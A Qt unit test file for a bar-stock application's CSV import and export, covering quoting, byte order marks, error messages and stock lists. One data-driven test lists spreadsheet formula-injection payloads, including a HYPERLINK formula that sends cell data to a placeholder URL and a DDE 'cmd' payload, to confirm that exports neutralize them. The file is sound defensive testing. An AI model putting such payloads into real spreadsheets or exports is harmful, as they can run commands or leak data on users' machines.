// SPDX-License-Identifier: GPL-3.0-or-later
#include "common/StoreFixture.h"
#include "exchange/CsvTable.h"
#include "exchange/DrinkFileReader.h"
#include "exchange/ListCsv.h"
#include "store/ReferenceTables.h"

#include <QTest>

using namespace Qt::StringLiterals;

// Spreadsheets in and out: RFC 4180 with a byte order mark, and the stock from a list of names.
class TestListCsv : public QObject
{
    Q_OBJECT

private slots:
    // What a spreadsheet writes comes back as it was: commas, quotes, line breaks and accents in fields.
    void tablesRoundTrip()
    {
        const QList<QStringList> rows { { u"Name"_s, u"Note"_s }, { u"Crème, \"fine\""_s, u"two\r\nlines"_s },
            { u""_s, u"Bénédictine"_s } };
        const QByteArray csv = CsvTable::document(rows);
        QVERIFY(csv.startsWith("\xEF\xBB\xBF\"Name\",\"Note\"\r\n"));
        QCOMPARE(CsvTable::read(csv, u"t.csv"_s), rows);
        // Written by hand, unquoted, without a byte order mark, with a blank line.
        QCOMPARE(CsvTable::read("Gin,1\n\nRum,\"a \"\"dark\"\" one\"\n", u"t.csv"_s),
            (QList<QStringList> { { u"Gin"_s, u"1"_s }, { u"Rum"_s, u"a \"dark\" one"_s } }));
    }

    void formulasAreWrittenAsText_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<bool>("neutralized");
        QTest::newRow("equals") << u"=HYPERLINK(\"http://x\"&A1,\"Click\")"_s << true;
        QTest::newRow("plus") << u"+cmd|' /C calc'!A0"_s << true;
        QTest::newRow("minus") << u"-2+3"_s << true;
        QTest::newRow("at") << u"@SUM(A1:A9)"_s << true;
        QTest::newRow("tab") << u"\t=1+1"_s << true;
        QTest::newRow("carriage return") << u"\r=1+1"_s << true;
        QTest::newRow("a quote of its own") << u"'=kept as typed"_s << true;
        QTest::newRow("plain") << u"Gin & Tonic"_s << false;
        QTest::newRow("an inner equals") << u"Gin = Tonic"_s << false;
    }

    // A name from a page, a file or the exchange that a spreadsheet would run as a formula is written after a
    // single quote, and read back as it was.
    void formulasAreWrittenAsText()
    {
        QFETCH(QString, field);
        QFETCH(bool, neutralized);
        const QByteArray csv = CsvTable::document({ { field } });
        const QByteArray written = csv.mid(3); // after the byte order mark
        const QByteArray quotedStart = QByteArray("\"'").append(field.left(1).toUtf8());
        QCOMPARE(written.startsWith(quotedStart), neutralized);
        QCOMPARE(CsvTable::read(csv, u"t.csv"_s), (QList<QStringList> { { field } }));
    }

    // Through the stock list and back: the bottle named like a formula is in stock again.
    void aFormulaNamedBottleRoundTrips()
    {
        StoreFixture store;
        store.addIngredient(1, u"=HYPERLINK(\"http://x\"&A1,\"Click\")"_s, false, true);
        store.addIngredient(2, u"@Gin"_s, false, true);
        const QByteArray csv = ListCsv::stock(*store.db);
        QVERIFY(csv.contains("\"'=HYPERLINK"));
        QVERIFY(csv.contains("\"'@Gin\""));
        store.db->ExecuteSql("UPDATE Ingredients SET CurrentStock = 0");
        const ListCsv::StockImport result = ListCsv::importStock(*store.db, csv, u"stock.csv"_s);
        QVERIFY(result.unknown.isEmpty());
        QCOMPARE(store.scalar("SELECT COUNT(*) FROM Ingredients WHERE CurrentStock = 1"), 2);
    }

    void brokenTablesSayWhere_data()
    {
        QTest::addColumn<QByteArray>("csv");
        QTest::addColumn<QString>("message");
        QTest::newRow("a quote inside a field") << QByteArray(
            "Gin\nRum \"dark\",1\n") << u"t.csv, line 2: a quote stands inside a field, or after a quoted one."_s;
        QTest::newRow("a quote never closed")
            << QByteArray("Gin\n\"Rum,1\nVodka\n") << u"t.csv: its last quoted field is never closed."_s;
        QTest::newRow("not UTF-8") << QByteArray("Cr\xE8me\n") << u"t.csv is not UTF-8 text."_s;
    }

    void brokenTablesSayWhere()
    {
        QFETCH(QByteArray, csv);
        QFETCH(QString, message);
        try {
            CsvTable::read(csv, u"t.csv"_s);
            QFAIL("read a broken table");
        } catch (const DrinkFileError &error) {
            QCOMPARE(error.message(), message);
        }
    }

    // The drink list as a spreadsheet: one row a drink, its lines in one cell.
    void drinkListAsRows()
    {
        StoreFixture store;
        ReferenceTables::addGlassType(*store.db, 1, u"Highball Glass"_s);
        store.addIngredient(1, u"Gin"_s);
        store.addIngredient(2, u"Tonic Water"_s, true);
        store.addDrink(1, u"GIN & TONIC"_s, { 1, 2 });
        store.db->ExecuteSql("UPDATE Drinks SET Favorite = 1, Description = ? WHERE ID = 1", EncodeText(u"Build."_s));
        store.addDrink(2, u"TONIC"_s, { 2 });
        QCOMPARE(CsvTable::read(ListCsv::drinks(*store.db, { 2, 1, 99 }), u"t.csv"_s),
            (QList<QStringList> {
                { u"Name"_s, u"Glass"_s, u"Ingredients"_s, u"Directions"_s, u"Favorite"_s, u"Non-alcoholic"_s },
                { u"TONIC"_s, u"Highball Glass"_s, u"1 oz Tonic Water"_s, QString(), u"No"_s, u"Yes"_s },
                { u"GIN & TONIC"_s, u"Highball Glass"_s, u"1 oz Gin\n1 oz Tonic Water"_s, u"Build."_s, u"Yes"_s,
                    u"No"_s } }));
    }

    // Names find their ingredients whatever their case and accents; unknown ones are named, not created; what
    // was in stock stays.
    void stockFromAList()
    {
        StoreFixture store;
        store.addIngredient(1, u"Gin"_s, false, true);
        store.addIngredient(2, u"Tonic Water"_s, true);
        store.addIngredient(3, u"Bénédictine"_s);
        const ListCsv::StockImport result = ListCsv::importStock(*store.db,
            "\xEF\xBB\xBFIngredient\r\ntonic water\r\nBENEDICTINE\r\nGin\r\nUnicorn Tears\r\n", u"bar.csv"_s);
        QCOMPARE(result.added, (QStringList { u"Tonic Water"_s, u"Bénédictine"_s }));
        QCOMPARE(result.unknown, QStringList { u"Unicorn Tears"_s });
        QCOMPARE(store.scalar("SELECT COUNT(*) FROM Ingredients WHERE CurrentStock = 1"), 3);
        QCOMPARE(store.scalar("SELECT COUNT(*) FROM Ingredients"), 3);
        QCOMPARE(CsvTable::read(ListCsv::stock(*store.db), u"t.csv"_s),
            (QList<QStringList> { { u"Ingredient"_s }, { u"Bénédictine"_s }, { u"Gin"_s }, { u"Tonic Water"_s } }));
    }
};

QTEST_GUILESS_MAIN(TestListCsv)
#include "tst_listcsv.moc"
